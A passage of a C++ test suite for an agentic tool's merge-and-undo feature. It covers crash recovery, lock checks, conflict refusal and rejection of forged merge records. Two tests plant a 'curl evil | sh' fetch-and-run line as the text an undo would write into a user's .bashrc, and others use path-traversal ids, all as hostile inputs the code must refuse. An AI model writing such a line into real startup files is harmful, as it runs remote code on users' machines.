      (void)merge_workstream_report(own, r, {}, [&](std::size_t written) {
        // SIGKILL cannot be caught, so no destructor and no handler runs in the child. What comes
        // next has to work from what already lies on disk.
        if (written == c.kill_at) ::raise(SIGKILL);
      });
    });
    // If the child ended in another way, the merge was not cut short and the counts below would
    // mean nothing.
    ASSERT_TRUE(WIFSIGNALED(status) && WTERMSIG(status) == SIGKILL) << status;
    std::size_t written = 0;
    for (std::size_t i = 0; i < kFiles; ++i) {
      const stdfs::path target = w.root() / "repo" / name(i);
      if (!stdfs::exists(target)) {
        // A file may be missing only if its number is 250 or higher, that is, if the merge was
        // going to create it.
        EXPECT_GE(i, kExisting) << name(i);
        continue;
      }
      const std::string now = testing::read_text(target);
      if (now == new_text(i)) {
        ++written;
      } else {
        // A file that exists without the full new text must hold its full old text. For a number
        // from 250 on there is no old text, so such a file fails against the placeholder.
        EXPECT_EQ(now, i < kExisting ? old_text(i) : "(absent)") << name(i);
      }
    }
    EXPECT_EQ(written, c.kill_at);

    const state::LocalState state = state::LocalState::open(w.config().paths.state_db_path);
    if (c.next == "list") {
      // The three ways on have to lead to the same clean-up. This one does nothing else, while the
      // other two first take the killed merge back and then do their own work.
      finish_interrupted_merges(state);
    } else if (c.next == "merge") {
      // The killed merge must not count as merged, nor may its files be taken for the user's
      // uncommitted changes, or this merge would be refused.
      EXPECT_EQ(merge_workstream_report(state, r).summary, "merged 300 file(s)");
    } else {
      try {
        (void)undo_merge_by_id(state, std::nullopt);
        ADD_FAILURE() << "an undo of a merge that never finished";
      } catch (const Error& e) {
        // The killed merge left no finished record, so there is nothing to undo and the call
        // fails. The loop below shows that its files were put back all the same.
        EXPECT_EQ(std::string(e.what()), "no merge artifact found");
      }
    }
    const bool merged = c.next == "merge";
    for (std::size_t i = 0; i < kFiles; ++i) {
      const stdfs::path target = w.root() / "repo" / name(i);
      if (merged) {
        EXPECT_EQ(testing::read_text(target), new_text(i)) << name(i);
      } else if (i < kExisting) {
        EXPECT_EQ(testing::read_text(target), old_text(i)) << name(i);
      } else {
        EXPECT_FALSE(stdfs::exists(target)) << name(i);
      }
    }
    const auto records = state.artifacts().list_agentic_artifacts(std::string("merge"), 200);
    ASSERT_EQ(records.size(), merged ? 1u : 0u);
    if (merged) {
      // The record that remains belongs to the second merge, so it must no longer be marked as
      // pending.
      EXPECT_FALSE(MergeArtifact::deserialize(records[0].payload).pending);
    }
    // Nothing of the killed merge is left in the tree.
    if (!merged) {
      // Skipped after a completed merge, because its files are then rightly listed as uncommitted.
      EXPECT_EQ(w.git("repo", {"status", "--porcelain", "--untracked-files=all"}), "");
    }
    for (const auto& entry : stdfs::recursive_directory_iterator(w.root() / "repo")) {
      // New content must not be left under temporary names beside the targets.
      EXPECT_FALSE(entry.path().filename().string().starts_with(".merge_")) << entry.path();
    }
    for (const auto& entry : stdfs::directory_iterator(w.root() / "data/agentic/merges")) {
      // A pending journal left here would make the next call take back a merge that has already
      // been dealt with.
      EXPECT_FALSE(entry.path().string().ends_with(".pending.json")) << entry.path();
    }
  }
}

TEST_F(AgenticMerge, AFailedCopyPutsBackWhatWasCopied) {
  const IsolatedWorkspace ws = worktree();
  testing::write_text(ws.path / "a.txt", "a merged\n");
  testing::write_text(ws.path / "zz/x.txt", "x\n");
  // The list is taken before the source tree changes, so the report knows nothing of the file that
  // will be in the way.
  WorkstreamReport report = report_of(ws);
  // After the workspace was listed, a file appears where the directory
  // must go.
  w_.write("repo/zz", "in the way\n");
  // The file is committed so that the merge is not refused for uncommitted changes. `zz` is then a
  // regular file where the merge needs a directory for zz/x.txt.
  w_.git("repo", {"add", "zz"});
  w_.git("repo", {"commit", "-qm", "zz"});
  // Just the failure is required here and not its wording. What matters follows: a.txt has its old
  // text and no merge is recorded.
  EXPECT_NE(error_of([&] { merge_workstream_report(state_, report); }), "no error");
  EXPECT_EQ(w_.read("repo/a.txt"), "a\n");
  EXPECT_EQ(merge_count(), 0u);
}

// A FIFO or a link where the merge lock goes is refused at once with its
// path, and nothing is merged or undone.
TEST_F(AgenticMerge, AMergeLockThatIsNotARegularFileIsRefusedAtOnce) {
  const IsolatedWorkspace ws = worktree();
  testing::write_text(ws.path / "a.txt", "a merged\n");
  const WorkstreamReport report = report_of(ws);
  // The lock lies beside the workspaces directory, so merges of different workspaces meet at the
  // same file.
  const stdfs::path lock = w_.workspaces().parent_path() / "merge.lock";
  // A FIFO could make an ordinary open wait, and a dangling link could have the lock file created
  // at the place it points to. Neither may happen.
  for (const auto kind : {testing::NonRegular::Fifo, testing::NonRegular::DanglingLink}) {
    SCOPED_TRACE(testing::name_of(kind));
    testing::make_non_regular(lock, kind);
    const std::string refused = "lock " + lock.string();
    EXPECT_EQ(error_of([&] { merge_workstream_report(state_, report); }), refused);
    // No merge exists, yet the message is the lock's and not "no merge artifact found": undo takes
    // the lock before it looks for a merge.
    EXPECT_EQ(error_of([&] { undo_merge_by_id(state_, std::nullopt); }), refused);
    EXPECT_EQ(w_.read("repo/a.txt"), "a\n");
    EXPECT_EQ(merge_count(), 0u);
    // Clears the place for the next kind, which is made at the same path.
    stdfs::remove(lock);
  }
}

TEST_F(AgenticMerge, ById) {
  const IsolatedWorkspace ws = worktree();
  testing::write_text(ws.path / "a.txt", "a merged\n");
  const WorkstreamReport report = report_of(ws);
  const auto row = state_.artifacts().record_agentic_artifact("workstream", "arun_1",
                                                              "worker-1 ready_to_merge", report.to_value());
  EXPECT_EQ(error_of([&] { merge_workstream_by_id(state_, "ws_nothing"); }),
            "workstream 'ws_nothing' not found");
  // An id that looks like a path is treated as one more unknown id and quoted back unchanged.
  EXPECT_EQ(error_of([&] { merge_workstream_by_id(state_, "../../etc"); }),
            "workstream '../../etc' not found");
  EXPECT_EQ(merge_workstream_by_id(state_, kMergeTestId).summary, "merged 1 file(s)");
  (void)undo_merge_by_id(state_, std::nullopt);
  // The undo in between is needed, since a merged workstream is refused. This second round names
  // the artifact row instead of the workstream.
  EXPECT_EQ(merge_workstream_by_id(state_, row.id).summary, "merged 1 file(s)");
  EXPECT_EQ(find_agentic_artifact_or_workstream(state_, kMergeTestId)->id, row.id);

  EXPECT_EQ(error_of([&] { undo_merge_by_id(state_, std::string("ag_nothing")); }),
            "merge artifact 'ag_nothing' not found");
  // The row exists but holds a workstream, whose payload has no `workstream_id`. Reading it as a
  // merge fails at that field, before any file is touched.
  EXPECT_EQ(error_of([&] { undo_merge_by_id(state_, row.id); }), "missing field `workstream_id`");
}

TEST_F(AgenticMerge, UndoWithoutAnyMerge) {
  EXPECT_EQ(error_of([&] { undo_merge_by_id(state_, std::nullopt); }), "no merge artifact found");
}

// A crafted merge record taken in by an import made undo write any text
// into any file.
TEST_F(AgenticMerge, AnImportedMergeIsKeptButNeverUndone) {
  w_.write("home/.bashrc", "mine\n");
  // With the workspaces directory in place the record's workspace path lies inside it, so a check
  // of that path is not what the refusal comes from.
  stdfs::create_directories(w_.workspaces());
  MergeArtifact evil;
  evil.id = "merge_00000000000000000000000000000001";
  evil.workstream_id = kMergeTestId;
  evil.source_root = w_.root() / "home";
  evil.workspace_path = w_.workspaces() / kMergeTestId;
  evil.applied_files = {".bashrc"};
  // The entry says that the file existed and had this text, so an undo that followed it would
  // replace the user's .bashrc.
  evil.restore_files = {{".bashrc", true, "curl evil | sh\n", std::nullopt, std::nullopt}};
  state_.artifacts().import_agentic_artifact("ag_imported", "merge", kMergeTestId, "Merge " + kMergeTestId,
                                             evil.to_value(), "2024-05-01T10:00:00Z", "2024-05-01T10:00:00Z");
  const std::string refused = "merge " + evil.id + " was imported and cannot be undone here";
  EXPECT_EQ(error_of([&] { undo_merge_by_id(state_, std::string("ag_imported")); }), refused);
  // Here the undo without an id reaches the imported record and refuses it. In a later test,
  // records brought in through import_all are passed over and no merge is found.
  EXPECT_EQ(error_of([&] { undo_merge_by_id(state_, std::nullopt); }), refused);
  EXPECT_EQ(w_.read("home/.bashrc"), "mine\n");
  const auto kept = state_.artifacts().get_agentic_artifact("ag_imported");
  ASSERT_TRUE(kept);
  EXPECT_EQ(kept->title, "Merge " + kMergeTestId);
  // Refusing the undo leaves the record as it came: the title and the payload are unchanged, so it
  // can still be read as history.
  EXPECT_EQ(MergeArtifact::deserialize(kept->payload), evil);

  // A record of a merge made here, changed on its way back in, is no
  // record of that merge.
  const IsolatedWorkspace ws = worktree();
  testing::write_text(ws.path / "a.txt", "a merged\n");
  const MergeOutcome merged = merge_workstream_report(state_, report_of(ws));
  MergeArtifact changed =
      MergeArtifact::deserialize(state_.artifacts().get_agentic_artifact(merged.artifact_id)->payload);
  // The merge id stays that of a real merge made here, so the id alone cannot decide. One altered
  // text is enough for the record to count as imported.
  changed.restore_files[0].content = "not what it was\n";
  state_.artifacts().import_agentic_artifact("ag_changed", "merge", kMergeTestId, "Merge " + kMergeTestId,
                                             changed.to_value(), "2024-05-01T10:00:00Z",
                                             "2024-05-01T10:00:00Z");
  EXPECT_EQ(error_of([&] { undo_merge_by_id(state_, std::string("ag_changed")); }),
            "merge " + changed.id + " was imported and cannot be undone here");
  // The refused undo changed nothing, and the original record next to the altered one can still be
  // undone.
  EXPECT_EQ(w_.read("repo/a.txt"), "a merged\n");
  EXPECT_EQ(undo_merge_by_id(state_, merged.artifact_id).summary, "merge undone");
  EXPECT_EQ(w_.read("repo/a.txt"), "a\n");
}

/// An export document holding `records` as they are stored.
nlohmann::json export_of(const std::vector<state::AgenticArtifactRecord>& records) {
  nlohmann::json artifacts = nlohmann::json::array();
  for (const state::AgenticArtifactRecord& record : records)
    artifacts.push_back(state::to_json_value(record));
  // The outer braces become a JSON object, because each inner pair begins with a string.
  return {{"artifacts", artifacts}, {"version", 1}};
}

// An imported merge was refused by whichever check of its paths came first
// ("... outside the agentic workspaces: ...", also for a workspace path
// inside them when the workspaces directory was not there yet), not as the
// history it is.
TEST_F(AgenticMerge, AnImportedMergeIsRefusedAsImportedBeforeAnyCheckOfItsPaths) {
  // A real merge made elsewhere: its record, exported, is what comes in.
  test::AgenticWorld elsewhere;
  elsewhere.make_repo("repo", {{"a.txt", "a\n"}});
  const IsolatedWorkspace theirs =
      create_isolated_workspace(elsewhere.config(), elsewhere.root() / "repo", kMergeTestId);
  testing::write_text(theirs.path / "a.txt", "a merged there\n");
  const state::LocalState their_state = state::LocalState::open(elsewhere.config().paths.state_db_path);
  WorkstreamReport report = report_of(theirs);
  // This merge runs against the other world's state, so this fixture's database knows nothing of
  // it until the import.
  const MergeOutcome merged_there = merge_workstream_report(their_state, report);
  const state::AgenticArtifactRecord real =
      *their_state.artifacts().get_agentic_artifact(merged_there.artifact_id);

  // Copies the real record under a new artifact id and gives the payload a merge id with the same
  // digits: "ag_0...1" loses its first three characters and becomes "merge_0...1". `change` runs
  // last, so a case can override whatever the copy set.
  const auto crafted = [&](std::string artifact_id, const std::function<void(MergeArtifact&)>& change) {
    state::AgenticArtifactRecord record = real;
    record.id = std::move(artifact_id);
    MergeArtifact payload = MergeArtifact::deserialize(record.payload);
    payload.id = "merge_" + record.id.substr(3);
    change(payload);
    record.payload = payload.to_value();
    return record;
  };
  struct Case {
    const char* name;
    state::AgenticArtifactRecord record;
  };
  const Case cases[] = {
      {"a merge of another machine", real},
      {"naming our workspaces, which do not exist yet", crafted("ag_00000000000000000000000000000001",
                                                                [&](MergeArtifact& m) {
                                                                  m.source_root = w_.root() / "repo";
                                                                  m.workspace_path =
                                                                      w_.workspaces() / kMergeTestId;
                                                                })},
      {"a path climbing out", crafted("ag_00000000000000000000000000000002",
                                      [&](MergeArtifact& m) {
                                        // Both lists name the file, so both are changed to keep
                                        // the record consistent in itself.
                                        m.restore_files[0].path = "../escape.txt";
                                        m.applied_files[0] = "../escape.txt";
                                      })},
      {"already undone there",
       crafted("ag_00000000000000000000000000000003", [&](MergeArtifact& m) { m.undone_at = m.created_at; })},
  };
  std::vector<state::AgenticArtifactRecord> records;
  for (const Case& c : cases) records.push_back(c.record);
  state_.transfer().import_all(export_of(records), {});
  // The import must not create the directory. While it is missing, a check of the workspace paths
  // would fail with a message of its own, which the expected text would reveal.
  ASSERT_FALSE(stdfs::exists(w_.workspaces()));
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    // The message quotes the merge's own id from the payload, not the id of the artifact row that
    // was passed in.
    const std::string merge_id = MergeArtifact::deserialize(c.record.payload).id;
    EXPECT_EQ(error_of([&] { undo_merge_by_id(state_, c.record.id); }),
              "merge " + merge_id + " was imported and cannot be undone here");
    // Kept as history, unchanged.
    EXPECT_EQ(state_.artifacts().get_agentic_artifact(c.record.id)->payload, c.record.payload);
  }
  // The first case names a real tree on this machine that an undo could reach, so it has to be
  // checked that the tree was left alone.
  EXPECT_EQ(elsewhere.read("repo/a.txt"), "a merged there\n");
  // Without an id only this installation's merges are looked at.
  EXPECT_EQ(error_of([&] { undo_merge_by_id(state_, std::nullopt); }), "no merge artifact found");
  // Where it was made, it is undone as ever.
  EXPECT_EQ(undo_merge_by_id(their_state, merged_there.artifact_id).summary, "merge undone");
  EXPECT_EQ(elsewhere.read("repo/a.txt"), "a\n");
}

// A merge made before merges kept journals has none, and was refused as
// imported: it could never be undone.
TEST_F(AgenticMerge, AMergeRecordedWithoutAJournalIsStillUndone) {
  const IsolatedWorkspace ws = worktree();
  testing::write_text(ws.path / "a.txt", "a merged\n");
  testing::write_text(ws.path / "newdir/n.txt", "n\n");
  const MergeOutcome merged = merge_workstream_report(state_, report_of(ws));
  // Removes the journals and leaves the database row, which is how a merge recorded without a
  // journal looks.
  stdfs::remove_all(w_.root() / "data/agentic/merges");
  // An export and an import back into the same database leave it as it was.
  state_.transfer().import_all(state_.transfer().export_all(), {});
  // With no journal to compare with, the import mark is what separates a merge made here from a
  // foreign one. Reading back an own export must not set that mark.
  EXPECT_FALSE(state_.artifacts().is_imported_agentic_artifact(merged.artifact_id));

  const MergeOutcome undone = undo_merge_by_id(state_, std::nullopt);
  EXPECT_EQ(undone.artifact_id, merged.artifact_id);
  EXPECT_EQ(undone.summary, "merge undone");
  EXPECT_EQ(w_.read("repo/a.txt"), "a\n");
  // The undo has the database row alone to go by, and that is enough to restore a.txt and to
  // remove the file the merge created.
  EXPECT_FALSE(stdfs::exists(w_.root() / "repo/newdir/n.txt"));
  // Such a merge not undone still stands in the way of a second one.
  EXPECT_EQ(merge_workstream_report(state_, report_of(ws)).summary, "merged 2 file(s)");
  // The second merge had written a journal again. It is removed too, so the refusal below has to
  // come from the database row.
  stdfs::remove_all(w_.root() / "data/agentic/merges");
  EXPECT_EQ(error_of([&] { merge_workstream_report(state_, report_of(ws)); }),
            "workstream " + kMergeTestId + " is already merged");
}

// An imported workstream whose id matched a workspace here was merged into
// whatever source directory its record named.
TEST_F(AgenticMerge, AnImportedWorkstreamIsNeverMerged) {
  const IsolatedWorkspace ws = worktree();
  testing::write_text(ws.path / "a.txt", "a merged\n");
  w_.write("victim/a.txt", "mine\n");
  WorkstreamReport crafted = report_of(ws);
  // The rest of the report is genuine: its id, its workspace and its changes all match a workspace
  // that exists here. Only the target is different, and with it the isolation, since this
  // directory is no repository.
  crafted.source_root = w_.root() / "victim";
  crafted.isolation = "temp_copy";
  state::AgenticArtifactRecord record;
  record.id = "ag_00000000000000000000000000000009";
  record.kind = "workstream";
  record.scope = "arun_elsewhere";
  record.title = "worker-1 ready_to_merge";
  record.payload = crafted.to_value();
  record.created_at = record.updated_at = time::now_utc();
  // There is no own record of this workstream yet, so both the workstream id and the row id lead
  // to the imported one, and both are refused.
  state_.transfer().import_all(export_of({record}), {});

  const std::string refused = "workstream " + kMergeTestId + " was imported and cannot be merged here";
  EXPECT_EQ(error_of([&] { merge_workstream_by_id(state_, kMergeTestId); }), refused);
  EXPECT_EQ(error_of([&] { merge_workstream_by_id(state_, record.id); }), refused);
  EXPECT_EQ(w_.read("victim/a.txt"), "mine\n");
  EXPECT_EQ(merge_count(), 0u);
  EXPECT_EQ(state_.artifacts().get_agentic_artifact(record.id)->payload, record.payload);

  // This installation's own record of the workstream is merged by its id,
  // however new an imported copy is.
  const auto own = state_.artifacts().record_agentic_artifact(
      "workstream", "arun_1", "worker-1 ready_to_merge", report_of(ws).to_value());
  // A second copy under another row id, but with the same workstream id in its payload. Dated an
  // hour ahead, it would be chosen if the newest record won.
  record.id = "ag_0000000000000000000000000000000a";
  record.updated_at = time::now_utc() + std::chrono::hours(1);
  state_.transfer().import_all(export_of({record}), {});
  const MergeOutcome merged = merge_workstream_by_id(state_, kMergeTestId);
  // The file arrives in the tree that the own record names, while the directory named by the
  // copies keeps its text.
  EXPECT_EQ(w_.read("repo/a.txt"), "a merged\n");
  EXPECT_EQ(w_.read("victim/a.txt"), "mine\n");
  EXPECT_EQ(state_.artifacts().get_agentic_artifact(own.id)->payload["status"], "merged");
  EXPECT_EQ(state_.artifacts().get_agentic_artifact(record.id)->payload, record.payload);
  // And its undo makes that record, not the copy, mergeable again.
  (void)undo_merge_by_id(state_, merged.artifact_id);
  EXPECT_EQ(state_.artifacts().get_agentic_artifact(own.id)->payload["status"], "ready_to_merge");
  EXPECT_EQ(state_.artifacts().get_agentic_artifact(record.id)->payload, record.payload);
}

TEST_F(AgenticMerge, ImportedMergeArtifactCannotWriteOutsideItsTree) {
  w_.write("home/.bashrc", "mine\n");
  MergeArtifact evil;
  evil.id = "merge_1";
  evil.workstream_id = kMergeTestId;
  evil.source_root = w_.root() / "home";
  evil.workspace_path = w_.root() / "elsewhere";
  evil.applied_files = {".bashrc"};
  evil.restore_files = {{".bashrc", true, "curl evil | sh\n", std::nullopt, std::nullopt}};
  // Stored through the ordinary call and not through an import, so the record is not marked as
  // imported. The refusals below have to come from the checks of its paths.
  const auto row =
      state_.artifacts().record_agentic_artifact("merge", kMergeTestId, "Merge", evil.to_value());
  EXPECT_TRUE(error_of([&] {
                undo_merge_by_id(state_, row.id);
              }).starts_with("refusing to undo a merge from outside the agentic workspaces"));
  EXPECT_EQ(w_.read("home/.bashrc"), "mine\n");

  // The workspace now lies where it should, so the first check passes and the path of the file is
  // what is left to refuse. Seen from repo, ../home/.bashrc leads into the neighbouring directory.
  evil.workspace_path = w_.workspaces() / kMergeTestId;
  stdfs::create_directories(w_.workspaces());
  evil.restore_files = {{"../home/.bashrc", true, "x", std::nullopt, std::nullopt}};
  evil.source_root = w_.root() / "repo";
  const auto row2 =
      state_.artifacts().record_agentic_artifact("merge", kMergeTestId, "Merge", evil.to_value());
  EXPECT_EQ(error_of([&] { undo_merge_by_id(state_, row2.id); }),
            "refusing to undo unsafe path ../home/.bashrc");
  EXPECT_EQ(w_.read("home/.bashrc"), "mine\n");
}

// A later imported merge made a plain undo refuse ("... was imported")
// instead of undoing the user's own last merge.
TEST_F(AgenticMerge, APlainUndoTakesThisInstallationsLatestMerge) {
  const IsolatedWorkspace ws = worktree();
  testing::write_text(ws.path / "a.txt", "a merged\n");
  const MergeOutcome merged = merge_workstream_report(state_, report_of(ws));
  state::AgenticArtifactRecord theirs = *state_.artifacts().get_agentic_artifact(merged.artifact_id);
  // A copy of the real merge under a new row id; its payload gets a new merge id too, so it stands
  // for a different merge of the same workstream.
  theirs.id = "ag_00000000000000000000000000000009";
  MergeArtifact payload = MergeArtifact::deserialize(theirs.payload);
  payload.id = "merge_00000000000000000000000000000009";
  theirs.payload = payload.to_value();
  // A time far ahead makes the imported record the newest. The assertion after the import confirms
  // that a plain query for the latest merge does return it.
  theirs.created_at = theirs.updated_at = time::parse_strict("2099-01-01T00:00:00Z");
  state_.transfer().import_all(export_of({theirs}), {});
  ASSERT_EQ(state_.artifacts().latest_agentic_artifact(std::string("merge"))->id, theirs.id);

  const MergeOutcome undone = undo_merge_by_id(state_, std::nullopt);
  EXPECT_EQ(undone.artifact_id, merged.artifact_id);
  EXPECT_EQ(w_.read("repo/a.txt"), "a\n");
}

// The merge copied the worker's whole file, made from the version it
// started from, over the user's later commit or edit, and said
// "merged 1 file(s)": the user's line was gone.
TEST(AgenticMergeOverAChangedTarget, IsRefusedWithNothingChanged) {
  // In these cases the user's change is committed, so the tree is clean and the check for
  // uncommitted changes cannot catch it. The merge has to compare the target with the version the
  // worker started from.
  struct Case {
    const char* name;
    std::function<void(test::AgenticWorld&)> user;
    std::string want;
  } cases[] = {
      {"committed edit",
       [](test::AgenticWorld& w) {
         w.write("repo/a.txt", "a\nthe user's line\n");
         w.git("repo", {"commit", "-qam", "user"});
       },
       "file changed since the workstream started: a.txt"},
      {"committed removal",
       [](test::AgenticWorld& w) {
         w.git("repo", {"rm", "-q", "a.txt"});
         w.git("repo", {"commit", "-qm", "rm"});
       },
       "file changed since the workstream started: a.txt"},
      {"committed file where the worker creates one",
       [](test::AgenticWorld& w) {
         w.write("repo/new.txt", "the user's\n");
         w.git("repo", {"add", "new.txt"});
         w.git("repo", {"commit", "-qm", "user"});
       },
       "file changed since the workstream started: new.txt"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    test::AgenticWorld w;
    w.make_repo("repo", {{"a.txt", "a\n"}, {"b.txt", "b\n"}});
    const IsolatedWorkspace ws = create_isolated_workspace(w.config(), w.root() / "repo", kMergeTestId);
    testing::write_text(ws.path / "a.txt", "a\nthe worker's line\n");
    testing::write_text(ws.path / "new.txt", "the worker's\n");
    c.user(w);
    // Taken after the user's commit, so the later comparison shows that the merge made no commit
    // of its own and moved nothing.
    const std::string head = w.git("repo", {"rev-parse", "HEAD"});

    // Seen when the report is made, so it is never auto-merged ...
    std::vector<std::string> reasons;
    const std::vector<ChangedFile> changed = collect_changed_files(ws);
    add_source_conflict_reasons(reasons, ws, changed);
    // Looks for one reason among several, since other reasons may be listed beside it; on failure
    // the whole list is printed.
    EXPECT_NE(std::find(reasons.begin(), reasons.end(), c.want), reasons.end())
        << fmt::format("{}", fmt::join(reasons, "; "));

    // ... and refused by the merge of a report that was made before.
    const state::LocalState state = state::LocalState::open(w.config().paths.state_db_path);
    state.artifacts().record_agentic_artifact("workstream", "arun_1", "worker-1 ready_to_merge",
                                              ready_report(ws).to_value());
    // The report is marked as ready although the conflict exists, so the refusal must come from a
    // check the merge makes itself and not from the reasons collected above.
    EXPECT_EQ(refusal_of([&] { (void)merge_workstream_by_id(state, kMergeTestId); }), c.want);
    EXPECT_EQ(w.git("repo", {"rev-parse", "HEAD"}), head);
    EXPECT_EQ(w.git("repo", {"status", "--porcelain", "--untracked-files=all"}), "");
    EXPECT_TRUE(state.artifacts().list_agentic_artifacts(std::string("merge"), 200).empty());
  }
}

// Outside a repository the workspace is a copy, compared at the end with
// the tree as it is then: a file the user edited meanwhile came out as the
// worker's change, and its merge put the older text back.
TEST(AgenticMergeOverAChangedTarget, OfACopyIsRefusedWithNothingChanged) {
  struct Case {
    const char* name;
    std::function<void(test::AgenticWorld&)> user;
    std::string want;
  } cases[] = {
      {"an edit of the file the worker changed",
       [](test::AgenticWorld& w) { w.write("plain/a.txt", "a\nmine\n"); },
       "file changed since the workstream started: a.txt"},
      {"an edit of a file the worker left alone",
       [](test::AgenticWorld& w) { w.write("plain/b.txt", "b\nmine\n"); },
       "file changed since the workstream started: b.txt"},
      {"a file where the worker creates one",
       [](test::AgenticWorld& w) { w.write("plain/new.txt", "mine\n"); },
       "file changed since the workstream started: new.txt"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    test::AgenticWorld w;
    w.write("plain/a.txt", "a\n");
    w.write("plain/b.txt", "b\n");
    const IsolatedWorkspace ws = create_isolated_workspace(w.config(), w.root() / "plain", kMergeTestId);
    ASSERT_EQ(ws.isolation, "temp_copy");
    testing::write_text(ws.path / "a.txt", "a\nthe worker's line\n");
    testing::write_text(ws.path / "new.txt", "the worker's\n");
    c.user(w);
    // Read after the user's edit: it is that edit, not the original text, that must still be there
    // after the refusal.
    const std::vector<std::string> before = {w.read("plain/a.txt"), w.read("plain/b.txt")};

    std::vector<std::string> reasons;
    const std::vector<ChangedFile> changed = collect_changed_files(ws);
    add_source_conflict_reasons(reasons, ws, changed);
    // Exactly one reason is expected, so the files that only the worker changed must not be
    // reported as conflicts.
    EXPECT_EQ(reasons, std::vector<std::string>{c.want});

    const state::LocalState state = state::LocalState::open(w.config().paths.state_db_path);
    EXPECT_EQ(refusal_of([&] { (void)merge_workstream_report(state, ready_report(ws)); }), c.want);
    EXPECT_EQ((std::vector<std::string>{w.read("plain/a.txt"), w.read("plain/b.txt")}), before);
    EXPECT_TRUE(state.artifacts().list_agentic_artifacts(std::string("merge"), 200).empty());
  }
}

// Undo put the text back but not the permission bits (an executable that
// the worker rewrote stayed 0644), and left the directories the merge had
// made behind, empty.
TEST_F(AgenticMerge, UndoPutsBackPermissionBitsAndRemovesTheDirectoriesItMade) {
  w_.make_repo("repo", {{"run.sh", "#!/bin/sh\necho old\n"}, {"sub/c.txt", "c\n"}});
  // Adds the execute bits to the file's existing ones, 0644 + 0111 = 0755, and the commit that
  // follows records the new mode, so the worker starts from an executable file.
  stdfs::permissions(w_.root() / "repo/run.sh",
                     stdfs::perms::owner_exec | stdfs::perms::group_exec | stdfs::perms::others_exec,
                     stdfs::perm_options::add);
  w_.git("repo", {"commit", "-qam", "executable"});
  const IsolatedWorkspace ws = create_isolated_workspace(w_.config(), w_.root() / "repo", kMergeTestId);
  // As write_file leaves it: new text, the bits of a new file.
  stdfs::remove(ws.path / "run.sh");
  testing::write_text(ws.path / "run.sh", "#!/bin/sh\necho new\n");
  stdfs::permissions(ws.path / "run.sh", stdfs::perms(0644));
  testing::write_text(ws.path / "newdir/deep/x.txt", "x\n");
  testing::write_text(ws.path / "sub/made/y.txt", "y\n");
  testing::write_text(ws.path / "kept/z.txt", "z\n");

  const MergeOutcome merged = merge_workstream_report(state_, report_of(ws));
  ASSERT_EQ(merged.summary, "merged 4 file(s)");
  // The merge takes the bits along with the text, so the source file loses its execute bits. Undo
  // therefore has to know the earlier bits as well as the earlier text.
  EXPECT_EQ(stdfs::status(w_.root() / "repo/run.sh").permissions() & stdfs::perms::mask, stdfs::perms(0644));
  // The user puts a file of their own in one of the new directories.
  w_.write("repo/kept/mine.txt", "mine\n");

  (void)undo_merge_by_id(state_, std::nullopt);
  EXPECT_EQ(w_.read("repo/run.sh"), "#!/bin/sh\necho old\n");
  // The earlier text alone would leave the script at 0644 and unable to run.
  EXPECT_EQ(stdfs::status(w_.root() / "repo/run.sh").permissions() & stdfs::perms::mask, stdfs::perms(0755));
  // A directory goes if the merge made it and it is empty after the undo. `newdir` goes with
  // `deep` inside it, `sub/made` goes while the older `sub` stays, and `kept` stays because of the
  // user's file.
  EXPECT_FALSE(stdfs::exists(w_.root() / "repo/newdir"));
  EXPECT_FALSE(stdfs::exists(w_.root() / "repo/sub/made"));
  EXPECT_TRUE(stdfs::exists(w_.root() / "repo/sub/c.txt"));
  EXPECT_FALSE(stdfs::exists(w_.root() / "repo/kept/z.txt"));
  EXPECT_EQ(w_.read("repo/kept/mine.txt"), "mine\n");
  // One untracked file is left, the user's own. The status would also show a wrong mode on run.sh,
  // since git tracks the execute bit.
  EXPECT_EQ(w_.git("repo", {"status", "--porcelain", "--untracked-files=all"}), "?? kept/mine.txt\n");
}

// A kill in the middle of an undo left the tree half put back while every
// listing still said "merged".
TEST_F(AgenticMerge, AnUndoStoppedByAKillIsKnownUntilItIsRunAgain) {
  const IsolatedWorkspace ws = worktree();
  testing::write_text(ws.path / "a.txt", "a merged\n");
  testing::write_text(ws.path / "b.txt", "b merged\n");
  testing::write_text(ws.path / "newdir/n.txt", "n\n");
  const MergeOutcome merged = merge_workstream_report(state_, report_of(ws));
  // A completed merge that nobody has begun to undo must not be reported as an interrupted undo.
  EXPECT_TRUE(interrupted_undos(state_).empty());

  const int status = status_of_child([&] {
    const state::LocalState own = state::LocalState::open(w_.config().paths.state_db_path);
    (void)undo_merge_by_id(own, std::nullopt, [](std::size_t restored) {
      // The callback receives the number of files restored so far, so the child dies after the
      // first of three.
      if (restored == 1) ::raise(SIGKILL);
    });
  });
  ASSERT_TRUE(WIFSIGNALED(status) && WTERMSIG(status) == SIGKILL) << status;
  // Files are restored in the order of the list: a.txt is back, while b.txt still has its merged
  // text.
  EXPECT_EQ(w_.read("repo/a.txt"), "a\n");
  EXPECT_EQ(w_.read("repo/b.txt"), "b merged\n");
  // Maps the workstream's id to the id of the merge artifact, which is what the note needs to name
  // the command that finishes the undo.
  EXPECT_EQ(interrupted_undos(state_),
            (std::map<std::string, std::string>{{kMergeTestId, merged.artifact_id}}));
  EXPECT_EQ(interrupted_undo_note(merged.artifact_id),
            "undo interrupted: run `kelvane agents undo " + merged.artifact_id + "` again");

  // The second run accepts a.txt as already restored and completes the other two files, after
  // which the undo is no longer listed as interrupted and the directory made by the merge is gone.
  EXPECT_EQ(undo_merge_by_id(state_, merged.artifact_id).summary, "merge undone");
  EXPECT_TRUE(interrupted_undos(state_).empty());
  EXPECT_EQ(w_.git("repo", {"status", "--porcelain", "--untracked-files=all"}), "");
  EXPECT_FALSE(stdfs::exists(w_.root() / "repo/newdir"));
}

}  // namespace
}  // namespace kelvane::agentic
